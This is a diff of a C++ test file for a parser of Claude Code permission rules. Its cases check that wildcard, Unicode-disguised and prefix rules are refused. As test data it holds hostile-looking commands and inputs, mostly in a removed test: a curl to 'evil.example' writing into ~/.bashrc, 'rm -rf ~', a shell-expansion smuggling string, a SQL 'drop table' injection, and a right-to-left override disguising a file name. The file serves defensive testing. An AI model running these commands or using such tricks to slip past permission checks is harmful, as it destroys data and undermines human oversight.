@@ -15,7 +15,7 @@ TEST(Rule, ReadAsClaudeCodeReadsItsOwnRules) {
     std::string text;
     std::optional<RuleForm> form;  // nullopt: no rule at all
     std::string subject;
-    bool grantable;
+    bool grantable;  // may be granted and handed over as the user hears it
   } cases[] = {
       // Bash: an exact command, or a prefix written with " *" or ":*".
       {"Bash", "npm test", RuleForm::exactCommand, "npm test", true},
@@ -40,6 +40,22 @@ TEST(Rule, ReadAsClaudeCodeReadsItsOwnRules) {
       {"Bash", "npm test\xC2\xA0*", RuleForm::exactCommand, "npm test\xC2\xA0*", false},
       {"Bash", "npm test\xE3\x80\x80*", RuleForm::exactCommand, "npm test\xE3\x80\x80*", false},
       {"Bash", "npm test\t*", RuleForm::exactCommand, "npm test\t*", false},
+      // Claude Code reads "*" as a wildcard wherever it stands, and drops a leading U+FEFF.
+      {"Bash", "* --version", RuleForm::exactCommand, "* --version", false},
+      {"Bash", "r*", RuleForm::exactCommand, "r*", false},
+      {"Bash", "git * main", RuleForm::exactCommand, "git * main", false},
+      {"Bash", "ls *.c", RuleForm::exactCommand, "ls *.c", false},
+      {"Bash", "rm -rf * *", RuleForm::commandPrefix, "rm -rf *", false},
+      {"Bash", "\xEF\xBB\xBFmkdir *", RuleForm::commandPrefix, "\xEF\xBB\xBFmkdir", false},
+      {"Bash",
+       "\xE2\x80\x8B"
+       "cp *",
+       RuleForm::commandPrefix,
+       "\xE2\x80\x8B"
+       "cp",
+       false},
+      {"Bash", "ls \xE2\x80\xAEtxt.exe", RuleForm::exactCommand, "ls \xE2\x80\xAEtxt.exe", false},
+      {"Read", "//tmp/\xEF\xBB\xBFx/**", RuleForm::pathPattern, "/tmp/\xEF\xBB\xBFx/**", false},
       {"Bash", "make build\n*", std::nullopt, "", false},
       {"Bash", "make\rbuild", std::nullopt, "", false},
       {"Bash", std::string("make\0build", 10), std::nullopt, "", false},
@@ -74,10 +90,9 @@ TEST(Rule, ReadAsClaudeCodeReadsItsOwnRules) {
     EXPECT_EQ(rule->form, *c.form);
     EXPECT_EQ(rule->written, c.text);
     EXPECT_EQ(rule->subject, c.subject);
-    EXPECT_EQ(!refusalOf(*rule).has_value(), c.grantable) << refusalOf(*rule).value_or("");
-    EXPECT_EQ(keptByHook(*rule), *c.form == RuleForm::wholeTool ||
-                                     *c.form == RuleForm::exactCommand ||
-                                     *c.form == RuleForm::exactTarget);
+    auto refusal = refusalOf(*rule);
+    if (!refusal) refusal = handOverRefusal(*rule);
+    EXPECT_EQ(!refusal.has_value(), c.grantable) << refusal.value_or("");
   }
 }
 
@@ -109,44 +124,6 @@ TEST(Rule, AFolderOutsideTheRuleNeverWidensIt) {
     auto rule = parseRule("Read", c.text, c.base);
     ASSERT_TRUE(rule.has_value());
     EXPECT_EQ(!refusalOf(*rule).has_value(), c.grantable);
-  }
-}
-
-// The hook lets a later request pass on its own only for the whole tool or an exact rule equal to
-// its target byte for byte; prefixes, path patterns and domains are Claude Code's to apply.
-TEST(Rule, OnlyExactRulesAndTheWholeToolMatch) {
-  struct Case {
-    std::string tool;
-    std::string rule;
-    std::string target;
-    bool match;
-  } cases[] = {
-      {"Bash", "npm test", "npm test", true},
-      {"Bash", "npm test", "npm test ", false},
-      {"Bash", "npm test", "npm test --watch", false},
-      {"Bash", "npm test", "npm  test", false},
-      {"Bash", "curl evil.example", "curl evil.example -o ~/.bashrc", false},
-      {"Bash", "touch exact.txt", "touch exact.txt extra.txt", false},
-      {"Bash", "make build *", "make build", false},
-      {"Bash", "make build *", "make build --fast", false},
-      {"Bash", "make build *", "make build *", false},
-      {"Bash", "make build *", "make build ${x:=\\$\\(id\\)}${x@P}", false},
-      {"Bash", "npm run build:*", "npm run build", false},
-      {"Bash", "cat *", "cat .''./secret", false},
-      {"Read", "//tmp/x/**", "/tmp/x/a", false},
-      {"Read", "//tmp/x/a", "/tmp/x/a", false},
-      {"WebFetch", "domain:allowed.example", "https://allowed.example/", false},
-      {"mcp__db__query", "select 1", "select 1", true},
-      {"mcp__db__query", "select 1", "select 1; drop table t", false},
-      {"Bash", "*", "", true},
-      {"Bash", "*", "rm -rf ~", true},
-      {"Bash", "npm test", "", false},
-  };
-  for (const auto& c : cases) {
-    SCOPED_TRACE(c.tool + "(" + c.rule + ") vs " + c.target);
-    auto rule = parseRule(c.tool, c.rule, kBase);
-    ASSERT_TRUE(rule.has_value());
-    EXPECT_EQ(ruleMatches(*rule, c.target), c.match);
   }
 }
 
